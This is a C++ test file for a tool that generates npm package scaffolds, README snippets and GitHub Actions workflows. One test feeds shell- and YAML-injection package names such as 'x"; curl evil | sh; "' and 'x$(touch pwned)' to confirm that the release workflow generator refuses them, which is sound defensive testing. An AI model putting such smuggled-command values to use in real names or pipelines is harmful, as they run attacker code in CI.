/*
 * Exercises the npm scaffold, the README snippets and the GitHub workflows that one registry
 * object builds from plain settings structs. Scaffold tests go from settings_for through
 * scaffold_files to content_of, which picks one generated file by path; workflow tests get back a
 * result that may hold an error instead of text. Most checks compare text, in full where layout
 * matters and by fragment where a single choice is at stake. The rest run the generated code or
 * shell lines with real tools inside a Sandbox. The tests share the npm reference and keep their
 * settings local.
 */
#include "registry/npm/npm_templates.hpp"

#include <gtest/gtest.h>

#include <algorithm>

#include "proc/proc.hpp"
#include "registry/npm/npm_registry.hpp"
#include "settings.hpp"
#include "support/npm_offline.hpp"
#include "support/sandbox.hpp"
#include "support/template_files.hpp"
#include "support/wine.hpp"
#include "support/workflow_check.hpp"
#include "util/json.hpp"

namespace kest {
namespace {

namespace fs = std::filesystem;

// Bound during static initialization, so npm_registry() runs before main.
const NpmRegistry& npm = npm_registry();

// The fixed description comes back in the expected manifest and help text of
// ScopedCommandLinePackage, so a new wording has to be changed there too. Author and repository
// are left for the tests that need them.
ScaffoldSettings settings_for(std::string name, bool cli, Target target = Target::Both) {
  return test::scaffold_settings(std::move(name), cli, target, "A friendly greeter");
}

using test::content_of;

// Keeps the order of the files, so comparisons against its result pin the order of the scaffold as
// well as its contents.
std::vector<std::string> paths_of(const std::vector<FileText>& files) {
  std::vector<std::string> paths;
  for (const FileText& f : files) paths.push_back(f.path);
  return paths;
}

TEST(NpmTemplates, JsonQuote) {
  const std::pair<std::string, std::string> cases[] = {
      {"plain", "\"plain\""},
      {"say \"hi\" \\ bye", "\"say \\\"hi\\\" \\\\ bye\""},
      {"\b\t\n\f\r", "\"\\b\\t\\n\\f\\r\""},
      {std::string("\x01\x1f", 2), "\"\\u0001\\u001f\""},
      {std::string(1, '\0'), "\"\\u0000\""},
      {"caf\u00e9 \u2603 /", "\"caf\u00e9 \u2603 /\""},
      {"\x7f", "\"\x7f\""},
  };
  for (const auto& [text, quoted] : cases) EXPECT_EQ(npm_json_quote(text), quoted) << text;
}

TEST(NpmTemplates, ScopedCommandLinePackage) {
  // The cli flag adds bin/tool.js and its manifest entries. The scope stays in the package name
  // but is cut from the command and its file: @acme/tool gives tool.
  ScaffoldSettings s = settings_for("@acme/tool", true);
  s.author = "Test User <test@example.com>";
  // The manifest wraps this address as git+...git, while the README's clone line uses it as given.
  s.repo_url = "https://github.com/acme/tool";
  const auto files = npm.scaffold_files(s);
  EXPECT_EQ(paths_of(files),
            (std::vector<std::string>{"package.json", "index.js", "test/index.test.js", "bin/tool.js"}));
  // Comparing the whole text pins key order, indentation and the final line feed, which a parsed
  // comparison would miss.
  EXPECT_EQ(content_of(files, "package.json"),
            "{\n"
            "  \"name\": \"@acme/tool\",\n"
            "  \"version\": \"0.1.0\",\n"
            "  \"description\": \"A friendly greeter\",\n"
            "  \"license\": \"MIT\",\n"
            "  \"author\": \"Test User <test@example.com>\",\n"
            "  \"repository\": {\n"
            "    \"type\": \"git\",\n"
            "    \"url\": \"git+https://github.com/acme/tool.git\"\n"
            "  },\n"
            "  \"type\": \"module\",\n"
            "  \"main\": \"index.js\",\n"
            "  \"exports\": \"./index.js\",\n"
            "  \"bin\": {\n"
            "    \"tool\": \"bin/tool.js\"\n"
            "  },\n"
            "  \"files\": [\"index.js\", \"bin/\"],\n"
            "  \"scripts\": {\n"
            "    \"test\": \"node --test\"\n"
            "  },\n"
            "  \"engines\": {\n"
            "    \"node\": \">=18\"\n"
            "  }\n"
            "}\n");
  EXPECT_EQ(content_of(files, "index.js"),
            "/** Returns a greeting for `name`. */\n"
            "export function greet(name) {\n"
            "  return `Hello, ${name}!`;\n"
            "}\n");
  EXPECT_EQ(content_of(files, "test/index.test.js"),
            "import { test } from 'node:test';\n"
            "import assert from 'node:assert/strict';\n"
            "import { greet } from '../index.js';\n"
            "\n"
            "test('greets by name', () => {\n"
            "  assert.equal(greet('Node'), 'Hello, Node!');\n"
            "});\n");
  // The script reads its version from package.json at run time, relative to its own location, so a
  // version bump needs no edit here. An unknown dash argument exits with 2. The doubled
  // backslashes in the error line are C++ escapes; the JavaScript holds \n.
  EXPECT_EQ(content_of(files, "bin/tool.js"),
            "#!/usr/bin/env node\n"
            "import { readFileSync } from 'node:fs';\n"
            "import { greet } from '../index.js';\n"
            "\n"
            "const pkg = JSON.parse(readFileSync(new URL('../package.json', import.meta.url), 'utf8'));\n"
            "const HELP = `tool - A friendly greeter\n"
            "\n"
            "Usage: tool [OPTIONS] [NAME]\n"
            "\n"
            "Arguments:\n"
            "  [NAME]  Who to greet [default: world]\n"
            "\n"
            "Options:\n"
            "  -h, --help     Print help\n"
            "  -V, --version  Print version\n"
            "`;\n"
            "\n"
            "const [arg] = process.argv.slice(2);\n"
            "if (arg === '-h' || arg === '--help') {\n"
            "  process.stdout.write(HELP);\n"
            "} else if (arg === '-V' || arg === '--version') {\n"
            "  console.log(`${pkg.name} ${pkg.version}`);\n"
            "} else if (arg && arg.startsWith('-')) {\n"
            "  console.error(`error: unexpected argument '${arg}'\\n\\n${HELP}`);\n"
            "  process.exit(2);\n"
            "} else {\n"
            "  console.log(greet(arg ?? 'world'));\n"
            "}\n");
  EXPECT_EQ(npm.readme_install(s),
            "```text\n"
            "npm install -g @acme/tool\n"
            "```\n"
            "\n"
            "### From source\n"
            "\n"
            "```text\n"
            "git clone https://github.com/acme/tool\n"
            "cd tool\n"
            "npm install\n"
            "```\n");
  EXPECT_EQ(npm.readme_usage(s), "```bash\ntool --help\ntool --version\ntool Ferris\n```\n");
}

TEST(NpmTemplates, LibraryVariants) {
  // Without author and repository: straight from "license" to "type".
  const ScaffoldSettings lib = settings_for("greet", false);
  auto files = npm.scaffold_files(lib);
  EXPECT_EQ(paths_of(files), (std::vector<std::string>{"package.json", "index.js", "test/index.test.js"}));
  std::string package = content_of(files, "package.json");
  // The match spans the line break, which proves that neither author nor repository was written as
  // an empty entry between the two keys.
  EXPECT_NE(package.find("  \"license\": \"MIT\",\n  \"type\": \"module\",\n"), std::string::npos);
  EXPECT_NE(package.find("  \"files\": [\"index.js\"],\n"), std::string::npos);
  EXPECT_EQ(package.find("\"bin\""), std::string::npos);
  // Ending right after "engines" shows that no "private" key follows; the repository-only manifest
  // below ends differently.
  EXPECT_TRUE(package.ends_with("  \"engines\": {\n    \"node\": \">=18\"\n  }\n}\n"));
  // With no repository address, a shell comment takes the place of the git clone line.
  EXPECT_EQ(npm.readme_install(lib),
            "```text\nnpm install greet\n```\n\n### From source\n\n```text\n# clone the repository, then:\ncd greet\n"
            "npm install\n```\n");
  EXPECT_EQ(npm.readme_usage(lib), "```js\nimport { greet } from 'greet';\n\nconsole.log(greet('Ferris'));\n```\n");
  // The import keeps the scope, since Node resolves a package by its full name.
  EXPECT_EQ(npm.readme_usage(settings_for("@acme/greet", false)),
            "```js\nimport { greet } from '@acme/greet';\n\nconsole.log(greet('Ferris'));\n```\n");

  // Repository only: private manifest, the repository-only install text.
  ScaffoldSettings repo = settings_for("@acme/greet", false, Target::Repo);
  repo.repo_url = "https://github.com/acme/greet";
  package = content_of(npm.scaffold_files(repo), "package.json");
  // npm refuses to publish a manifest marked private, so this key enforces the repository-only
  // choice. As the last key it also needs a comma after "engines".
  EXPECT_TRUE(package.ends_with("  \"engines\": {\n    \"node\": \">=18\"\n  },\n  \"private\": true\n}\n"));
  EXPECT_EQ(npm.readme_install(repo),
            "This project is not published to npm. Clone it and install its dependencies:\n\n```text\n"
            "git clone https://github.com/acme/greet\ncd greet\nnpm install\n```\n");
  // The package target is publishable like both.
  EXPECT_TRUE(content_of(npm.scaffold_files(settings_for("greet", true, Target::Package)), "package.json")
                  .ends_with("  }\n}\n"));
  EXPECT_EQ(npm.gitignore(), "node_modules/\n*.tgz\n");
}

TEST(NpmTemplates, DescriptionIsDefusedInBothFiles) {
  ScaffoldSettings s = settings_for("tool", true);
  // Holds the characters that are special in JSON (quote, backslash) and in a JavaScript template
  // literal (backtick, backslash, dollar with brace). The bare $x is harmless in both and must
  // survive as it is.
  s.description = "Say \"hi\" \\ `run` ${HOME} $x";
  const auto files = npm.scaffold_files(s);
  const std::string package = content_of(files, "package.json");
  EXPECT_NE(package.find("  \"description\": \"Say \\\"hi\\\" \\\\ `run` ${HOME} $x\",\n"), std::string::npos);
  // Parsing the manifest back shows that the escapes decode to the exact original description.
  const auto parsed = json_parse(package);
  ASSERT_TRUE(parsed.has_value());
  EXPECT_EQ((*parsed)["description"], s.description);
  // In the template literal the backslash is doubled, backticks become single quotes and a space
  // splits ${, so node prints the text instead of evaluating HOME. Unlike the manifest, the help
  // text therefore differs slightly from the description.
  EXPECT_NE(content_of(files, "bin/tool.js").find("const HELP = `tool - Say \"hi\" \\\\ 'run' $ {HOME} $x\n"),
            std::string::npos);
}

// Writes the scaffold into a folder and runs it for real: its test, and its
// command-line entry point.
TEST(NpmTemplates, ScaffoldRunsForReal) {
  KEST_SKIP_UNDER_WINE("runs the real node and npm, which wine here lacks");
  test::Sandbox box;
  test::use_offline_npm(box);
  const Logger logger = logger_new("scaffold");
  ScaffoldSettings s = settings_for("@acme/hello-cli", true);
  s.description = "Greets `you` with ${care} \\o/ and \"quotes\"";
  const fs::path project = box.root() / "hello-cli";
  for (const FileText& f : npm.scaffold_files(s)) box.write_file(fs::path("hello-cli") / f.path, f.content);

  // npm test runs the manifest's "test" script, node --test, which finds test/index.test.js. That
  // test imports ../index.js, so the module type and the relative paths are checked along the way.
  const auto test_run = proc_run(cmd_with_cwd(cmd_new("npm", {"test"}), project), logger);
  // ok() says that the program could be run, not that it succeeded: the --nope run below exits
  // with 2 and is still ok. The exit code needs its own check.
  ASSERT_TRUE(test_run.ok()) << test_run.error().message;
  EXPECT_EQ(test_run->code, 0) << test_run->stdout_text << test_run->stderr_text;

  // Runs the entry point from the project folder, with the script path put before the arguments.
  // ASSERT macros cannot be used in a lambda that returns a value, so a failed start is recorded
  // and an empty CmdOutput returned rather than dereferencing the error.
  const auto node = [&](std::vector<std::string> args) {
    args.insert(args.begin(), "bin/hello-cli.js");
    auto run = proc_run(cmd_with_cwd(cmd_new("node", std::move(args)), project), logger);
    EXPECT_TRUE(run.ok());
    return run.ok() ? *run : CmdOutput{};
  };
  const CmdOutput help = node({"--help"});
  EXPECT_EQ(help.code, 0) << help.stderr_text;
  // The doubled backslash of the generated source is back to a single one here, because node has
  // evaluated the literal.
  EXPECT_EQ(help.stdout_text,
            "hello-cli - Greets 'you' with $ {care} \\o/ and \"quotes\"\n\nUsage: hello-cli [OPTIONS] [NAME]\n\n"
            "Arguments:\n  [NAME]  Who to greet [default: world]\n\nOptions:\n  -h, --help     Print help\n"
            "  -V, --version  Print version\n");
  // The version line prints the scoped name from package.json, whereas the help text uses the bare
  // command name.
  const CmdOutput version = node({"-V"});
  EXPECT_EQ(version.stdout_text, "@acme/hello-cli 0.1.0\n");
  EXPECT_EQ(node({}).stdout_text, "Hello, world!\n");
  EXPECT_EQ(node({"Ferris"}).stdout_text, "Hello, Ferris!\n");
  const CmdOutput wrong = node({"--nope"});
  EXPECT_EQ(wrong.code, 2);
  EXPECT_TRUE(wrong.stderr_text.starts_with("error: unexpected argument '--nope'\n\nhello-cli - "))
      << wrong.stderr_text;

  // npm itself reads the manifest: the package holds the entry point.
  const auto pack = npm.pack_list(project, logger);
  ASSERT_TRUE(pack.ok()) << pack.error().message;
  // The test file is missing because the manifest's "files" names just index.js and bin/; npm adds
  // package.json by itself.
  EXPECT_EQ(*pack, (std::vector<std::string>{"bin/hello-cli.js", "index.js", "package.json"}));
  const auto manifest = npm.read_manifest(project);
  ASSERT_TRUE(manifest.ok());
  // The manifest reader yields the command name, not the path of the script behind it.
  EXPECT_EQ(manifest->bin, "hello-cli");
  EXPECT_TRUE(manifest->publishable);
}

// The exact texts are golden files (templates_golden_test.cpp).
TEST(NpmWorkflows, Ci) {
  // Initialized by position: the last two flags are private_ and publish, in that order.
  WorkflowSettings w{"@acme/tool", "tool", false, true};
  auto ci = npm.ci_workflow(w);
  ASSERT_TRUE(ci.ok());
  EXPECT_NE(ci->find("        os: [ubuntu-latest, windows-latest]\n"), std::string::npos);
  w.private_ = true;
  // Turning private_ on drops Windows from the matrix.
  EXPECT_NE(npm.ci_workflow(w)->find("        os: [ubuntu-latest]\n"), std::string::npos);
  // No name is written into CI, so none is refused there.
  w.name = "Legacy Name";
  EXPECT_TRUE(npm.ci_workflow(w).ok());
}

TEST(NpmWorkflows, Release) {
  const std::string marker = "# kest:creates-github-release\n";
  WorkflowSettings w{"@acme/tool", std::nullopt, false, true};
  const auto with_publish = npm.release_workflow(w);
  ASSERT_TRUE(with_publish.ok()) << with_publish.error().message;
  // Refers into with_publish, so it keeps the publishing text after w is changed and a second
  // workflow is made.
  const std::string& text = *with_publish;
  EXPECT_TRUE(text.starts_with(marker +
                               "# On a v* tag: test, publish to npm via trusted publishing (no stored token),\n"
                               "# then create the GitHub release from CHANGELOG.md.\nname: Release\n"));
  EXPECT_NE(text.find("\n  publish:\n    needs: test\n"), std::string::npos);
  EXPECT_NE(text.find("          registry-url: " + std::string(settings::npm_registry_base) + "\n"),
            std::string::npos);
  // The package name lands inside a double-quoted shell string here, which is why release_workflow
  // restricts the names it accepts when publishing.
  EXPECT_NE(text.find("          if npm view \"@acme/tool@$version\" version > /dev/null 2>&1; then\n"
                      "            echo \"@acme/tool $version is already on npm; skipping publish.\"\n"),
            std::string::npos);
  // GitHub skips a job whose needed job failed, so a failed publish leaves no release behind.
  EXPECT_NE(text.find("\n  github-release:\n    needs: [test, publish]\n"), std::string::npos);
  EXPECT_TRUE(text.ends_with("--notes-file notes.md\n          fi\n"));
  EXPECT_EQ(text.find("download-artifact"), std::string::npos);
  // Header 13 lines, test job 18, publish job 31, release job 27.
  EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 13 + 18 + 31 + 27);

  w.publish = false;
  const auto without = npm.release_workflow(w);
  ASSERT_TRUE(without.ok());
  EXPECT_TRUE(without->starts_with(marker + "# On a v* tag: test, publish to npm via trusted publishing"));
  EXPECT_EQ(without->find("  publish:"), std::string::npos);
  // Trusted publishing needs the id-token permission; without the publish job nothing may request
  // it.
  EXPECT_EQ(without->find("id-token"), std::string::npos);
  // The publish job must leave this list too, since a need that names an absent job makes the
  // workflow invalid.
  EXPECT_NE(without->find("\n  github-release:\n    needs: [test]\n"), std::string::npos);
  // 58 lines instead of 89: exactly the 31 lines of the publish job are gone.
  EXPECT_EQ(std::count(without->begin(), without->end(), '\n'), 13 + 18 + 27);
  // The test job is followed directly by the release job.
  EXPECT_NE(without->find("      - run: npm run test --if-present\n\n  github-release:\n"), std::string::npos);
}

TEST(NpmWorkflows, NameThatIsNotSafeInShellIsRefused) {
  WorkflowSettings w{"", std::nullopt, false, true};
  // Pasted into a double-quoted shell string, $( and backticks would still run a command and a
  // quote would end the string. A line feed would start a new YAML line.
  const std::pair<std::string, std::string> cases[] = {
      {"x$(touch pwned)", "name contains `$`"},
      {"x\"; curl evil | sh; \"", "name contains `\"`"},
      {"@acme/x`id`", "name contains `` ` ``"},
      {"x\n          run: evil", "name contains `\n`"},
      {"Has Space", "name contains `H`"},
  };
  for (const auto& [name, why] : cases) {
    w.name = name;
    const auto got = npm.release_workflow(w);
    ASSERT_FALSE(got.ok()) << name;
    EXPECT_EQ(got.error().code, ErrorCode::E_PRECONDITION);
    EXPECT_TRUE(got.error().message.starts_with("package name `" + name +
                                                "` cannot be written into the release workflow: "))
        << got.error().message;
    EXPECT_FALSE(got.error().details.has_value());
  }
  // A project that does not publish writes no name into any shell line.
  w.name = "Legacy App";
  w.publish = false;
  EXPECT_TRUE(npm.release_workflow(w).ok());
}

// The workflows parse as YAML and every `run:` block passes `bash -n`.
TEST(NpmWorkflows, ParseAsYamlAndShell) {
  KEST_SKIP_UNDER_WINE("checks the workflows with Python and bash, which wine here lacks");
  test::Sandbox box;
  // runs is the expected number of run blocks over the whole workflow, and jobs lists the job
  // names in file order.
  struct Case {
    bool release;
    bool private_;
    bool publish;
    std::size_t runs;
    std::vector<std::string> jobs;
  };
  // The publish job accounts for four run blocks, hence 10 against 6. A private project changes
  // the matrix but not the steps, so both CI cases count 5.
  const Case cases[] = {
      {false, false, true, 5, {"test"}},
      {false, true, false, 5, {"test"}},
      {true, false, true, 10, {"test", "publish", "github-release"}},
      {true, false, false, 6, {"test", "github-release"}},
  };
  for (const auto& c : cases) {
    const WorkflowSettings w{"@acme/tool", "tool", c.private_, c.publish};
    const auto text = c.release ? npm.release_workflow(w) : npm.ci_workflow(w);
    ASSERT_TRUE(text.ok());
    const Json shape = test::inspect_workflow(*text);
    // Comparing with an empty array, rather than checking the size, makes a failure print the bash
    // errors themselves.
    EXPECT_EQ(shape["bash_errors"], Json::array()) << c.release << c.publish;
    EXPECT_EQ(shape["runs"].size(), c.runs) << c.release << c.publish;
    EXPECT_EQ(shape["jobs"], Json(c.jobs)) << c.release << c.publish;
    for (const auto& job : c.jobs) EXPECT_FALSE(shape["detail"][job]["runs-on"].is_null()) << job;
  }
}

// The release workflow's publish line gives npm the --tag that a publish
// from the terminal gives (npm_dist_tag): run with bash and a real node, npm
// being the fake program.
TEST(NpmWorkflows, PublishLineTagsAPreReleaseAsTheTerminalPublishDoes) {
  KEST_SKIP_UNDER_WINE("runs the line with bash and node, which wine here lacks");
  test::Sandbox box;
  // The fake records its arguments, so the real publish line can run without uploading.
  auto fake_npm = box.install_fake("npm");
  fake_npm.otherwise({});
  const auto text = npm.release_workflow(WorkflowSettings{"@acme/tool", "tool", false, true});
  ASSERT_TRUE(text.ok());
  const Json shape = test::inspect_workflow(*text);
  std::string line;
  // If no block holds npm publish, line stays empty and the next assertion stops the test.
  for (const auto& run : shape["runs"])
    if (run.get<std::string>().find("npm publish") != std::string::npos) line = run.get<std::string>();
  ASSERT_TRUE(line.starts_with("tag=$(node -p ")) << line;
  ASSERT_EQ(line.find('\n'), std::string::npos) << "one shell line";

  // Covers plain releases, named and purely numeric pre-releases, and identifiers such as v1.2 and
  // x that read as version ranges, which npm refuses as tags. In 2.0.0+build the suffix is build
  // metadata, not a pre-release.
  for (const std::string version : {"1.2.3", "0.3.0-beta.1", "1.0.0-rc.2", "1.0.0-1", "1.0.0-latest", "1.0.0-v1.2",
                                    "1.0.0-x", "1.0.0-rc-1.2", "2.0.0-alpha+build.5", "2.0.0+build"}) {
    box.write_file("p/package.json", R"({"name":"@acme/tool","version":")" + version + R"("})");
    // Without this, argvs() would still hold the calls of the earlier versions.
    fake_npm.clear_calls();
    // With -e, a failing node inside tag=$(...) ends the script before npm is reached, instead of
    // publishing with an empty tag.
    auto out = proc_run(cmd_with_cwd(cmd_new("bash", {"-e", "-c", line}), box.root() / "p"),
                        Logger{"test", "test", std::nullopt});
    ASSERT_TRUE(out && out->succeeded()) << version << (out ? out->stderr_text : out.error().message);
    std::vector<std::string> expected = {"publish", "--access", "public"};
    // The tag comes from npm_dist_tag rather than a literal: the test pins that both rules agree,
    // so a change to one must be made in the other. With no tag the flag is left out, and npm
    // falls back to latest.
    if (const auto tag = npm_dist_tag(version)) expected.insert(expected.end(), {"--tag", *tag});
    EXPECT_EQ(fake_npm.argvs(), (std::vector<std::vector<std::string>>{expected})) << version;
  }
}

}  // namespace
}  // namespace kest
